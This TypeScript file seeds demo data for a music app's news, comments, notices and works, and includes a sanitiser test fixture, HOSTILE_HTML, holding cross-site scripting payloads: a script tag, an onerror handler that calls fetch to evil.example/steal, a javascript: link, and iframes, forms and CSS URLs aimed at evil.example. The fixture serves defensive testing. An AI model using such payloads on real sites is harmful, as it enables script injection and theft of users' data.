// Demo data for the news, comments, messages and studio lists: an article with several pictures,
// one with hostile HTML, a target with more than a page of comments, an account barred from
// commenting, notices of every shape, and fans, likes and comments at many ages.
import type { JsonObject } from '../model/json';
import type { DemoAccount, DemoComment, DemoWork } from './world_base';

const MUSICIAN = 20001;
const MIN = 60_000;
const HOUR = 60 * MIN;
const DAY = 24 * HOUR;

function stamp(at: number): string {
  const d = new Date(at);
  const p = (n: number) => String(n).padStart(2, '0');
  return `${d.getFullYear()}-${p(d.getMonth() + 1)}-${p(d.getDate())} ${p(d.getHours())}:${p(d.getMinutes())}:${p(d.getSeconds())}`;
}

/** How long ago the seeded audience events happened: minutes, hours, days and over a year. */
export const AUDIENCE_AGES = [30_000, 12 * MIN, 3 * HOUR, 20 * HOUR, 2 * DAY, 9 * DAY, 40 * DAY, 200 * DAY, 400 * DAY, 800 * DAY, 5 * DAY, 15 * DAY];

/** The listener who may not comment. */
export const BARRED_TOKEN = 'demo-barred-token';

export function zoneAccounts(): DemoAccount[] {
  return [
    {
      token: BARRED_TOKEN,
      phone: '13800000004',
      password: '123456',
      payPassword: '123456',
      social: [],
      member: { accountId: 10009, accountName: '被禁言的用户', accountType: 1, authenticationStatus: 0, avatar: '/demo/avatar_9.png', password: 1, payPassword: 0, phone: '13800000004', freezeSpeak: true },
    },
  ];
}

/** The hostile article: nothing of this may run, only its text and its two real pictures show. */
export const HOSTILE_HTML = [
  '<p>这是一篇测试文章，正文里夹带了不安全的内容。</p>',
  '<script>window.__kxPwned = 1; alert("script");</script>',
  '<p><img src="/demo/cover_3.png"/></p>',
  '<img src="x" onerror="window.__kxPwned = 2; fetch(\'https://evil.example/steal\')">',
  '<p><a href="javascript:window.__kxPwned=3;alert(1)">点这里领取奖励</a></p>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<object data="https://evil.example/object"></object><embed src="https://evil.example/embed">',
  '<form action="https://evil.example/form"><input name="q" value="x"><button>提交</button></form>',
  '<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciLz4=">',
  '<p style="background:url(https://evil.example/bg.png)" onclick="alert(4)">样式里的地址不会被加载。</p>',
  '<style>body { background: url(https://evil.example/css.png) }</style>',
  '<p><img src="/demo/cover_6.png"/></p>',
  '<p>正文结束。</p>',
].join('');

export function zoneNews(now: number): JsonObject[] {
  const n = (id: number, type: number, title: string, fileUrl: string, hots: number, at: number, content: string): JsonObject => {
    const time = stamp(at);
    return {
      basicHots: 50, comments: 0, content, createTime: time, createUid: 1, fileType: 1, fileUrl, hots, id, isDelete: 0, modifyTime: time,
      modifyUid: 1, publishTime: time, publishType: 1, sort: 0, status: 1, title, type,
    };
  };
  return [
    n(806, 2, '录音棚探班：一首歌的诞生', '/demo/cover_1.png,/demo/cover_2.png,not-a-picture,/demo/cover_7.png', 12345, now - 2 * DAY,
      '<p>从小样到成品，我们跟拍了一首歌在录音棚里的三天。</p><p><b>第一天</b>：编曲定稿。<br/><b>第二天</b>：人声录制。<br/><b>第三天</b>：混音与母带。</p>'),
    // a short item without a picture
    n(808, 13, '南风乐队本周六线上演出', '', 0, now - 5 * DAY, '<p>本周六晚八点，南风乐队线上演出，不见不散。</p>'),
  ];
}

/** Fourteen comments on the recording-studio article (more than one page), and comments on the musician's works at many ages. */
export function zoneComments(now: number): DemoComment[] {
  const names: [number, string, string][] = [
    [10002, '海边的猫', '/demo/avatar_8.png'],
    [10003, '不睡觉的鱼', '/demo/avatar_9.png'],
    [10004, '小周', '/demo/avatar_8.png'],
  ];
  const article = Array.from({ length: 14 }, (_, i): DemoComment => {
    const [userId, userName, avatarUrl] = names[i % names.length]!;
    const t = stamp(now - (i + 1) * 37 * MIN);
    return {
      id: 7100 + i, userId, userName, avatarUrl, comment: `第 ${i + 1} 条：录音棚的灯光太好看了。`, source: 3, targetId: 806, targetName: '录音棚探班：一首歌的诞生',
      coverUrl: '/demo/cover_1.png', likeSum: 14 - i, status: 2, createTime: t, updateTime: t,
    };
  });
  const received = AUDIENCE_AGES.slice(0, 8).map((age, i): DemoComment => {
    const [userId, userName, avatarUrl] = names[i % names.length]!;
    const t = stamp(now - age);
    const onFirst = i % 2 === 0;
    return {
      id: 7200 + i, userId, userName, avatarUrl, comment: i === 3 ? '' : `听了好多遍，第 ${i + 1} 次留言。`, source: 1, targetId: onFirst ? 501 : 506,
      targetName: onFirst ? '晚风与海' : '星河远行', coverUrl: onFirst ? '/demo/cover_1.png' : '/demo/cover_6.png', likeSum: i, status: 2, createTime: t, updateTime: t,
    };
  });
  return [...article, ...received];
}

/** Notices of both tabs: HTML content (one also with an address it does not need); a title whose text is a web page (no body); one sent without a time. */
export function zoneMessages(now: number): JsonObject[] {
  const m = (id: number, classify: number, title: string, content: string, contentUrl: string, age: number | null): JsonObject => {
    const time = age === null ? null : stamp(now - age);
    return {
      id, type: 1, classify, publishWay: 1, publishTime: time, title, content, contentUrl, targetType: 0, targetGroup: 0, targetIds: '', status: 1, isDelete: 0,
      createTime: time, modifyTime: time, createUid: 1, modifyUid: 1,
    };
  };
  return [
    m(1301, 0, '新功能上线', '<p></p><p>消息中心支持查看<b>活动详情</b>啦。</p><p><img src="/demo/cover_2.png"/></p>', '', 5 * MIN),
    m(1302, 0, '平台规则更新', '<p></p>', 'https://h5.kx-music.test/rules/2026', 2 * HOUR),
    m(1303, 0, '新版本已发布', '<p></p><p>新版本优化了播放和认购体验，请前往应用商店更新。</p>', 'kxmusic://upgrade', 3 * DAY),
    m(1305, 1, '认购订单已发货', '<p>您认购的实物权益已发出，请留意物流信息。</p>', '', 30 * MIN),
    m(1306, 1, '退款说明', '<p>订单取消后，款项将在 1–3 个工作日内原路退回。</p>', 'https://h5.kx-music.test/refund/1306', 20 * DAY),
    // sent before the notices carried a time
    m(1307, 1, '积分到账', '<p>您参与「夏日限定」征稿获得的 100 积分已到账。</p>', '', null),
  ];
}

/** Likes on the musician's works by people who are not demo accounts. */
export function zoneWorkLikes(now: number): JsonObject[] {
  const who = ['夏天的风', '一颗橙子', '晚安喵', '阿木'];
  return AUDIENCE_AGES.slice(0, 4)
    .concat([400 * DAY])
    .map((age, i) => {
      const t = stamp(now - age);
      const first = i % 2 === 0;
      return { id: 9700 + i, userId: 10100 + i, userName: who[i % who.length]!, workId: first ? 501 : 506, coverUrl: first ? '/demo/cover_1.png' : '/demo/cover_6.png', status: 1, createTime: t, updateTime: t };
    });
}

/** Twelve more published works of the musician in the fundraising channel (more than one page of ten). */
export function zoneWorks(makeWork: (p: Partial<DemoWork> & Pick<DemoWork, 'id' | 'name' | 'creatorId' | 'coverUrl'>) => DemoWork): DemoWork[] {
  const names = ['山海', '风起时', '旧信封', '白昼', '夜航', '远山', '晴空', '青苔', '灯塔', '半岛', '候鸟', '归途'];
  return names.map((name, i) =>
    makeWork({
      id: 520 + i, name, creatorId: MUSICIAN, channel: 2, coverUrl: `/demo/cover_${(i % 8) + 1}.png`, musicUrl: `/demo/audio_${(i % 4) + 1}.ogg`,
      publishTime: `2026-0${1 + (i % 4)}-${String(10 + i).padStart(2, '0')} 20:00:00`, pv: 500 + i * 37, auditionsSum: 300 + i * 11, workLikeSum: 20 + i * 3,
      payAmountSum: 1000 + i * 250, buySum: 5 + i, briefIntroduction: `南风乐队的募集作品《${name}》。`,
      credits: [{ musicianId: MUSICIAN, musicianName: '南风乐队', type: '1' }],
      campaign: { activityId: 201, activityType: 2 },
    }),
  );
}

/**
 * Test fixtures, not in the seeded world: a news article whose HTML carries scripts, frames and
 * foreign pictures, and a notice with nothing in it. A test adds them to the world it needs them in.
 */
export function hostileArticle(now: number): JsonObject {
  const article = zoneNews(now)[0]!;
  const time = stamp(now - 3 * DAY);
  return { ...article, id: 807, type: 1, title: '安全测试：带有脚本的文章', fileUrl: '/demo/cover_3.png', hots: 10000, content: HOSTILE_HTML, createTime: time, modifyTime: time, publishTime: time };
}

export function blankNotice(now: number): JsonObject {
  const notice = zoneMessages(now)[0]!;
  const time = stamp(now - 400 * DAY);
  return { ...notice, id: 1304, classify: 0, title: '空白通知', content: '', contentUrl: '', publishTime: time, createTime: time, modifyTime: time };
}
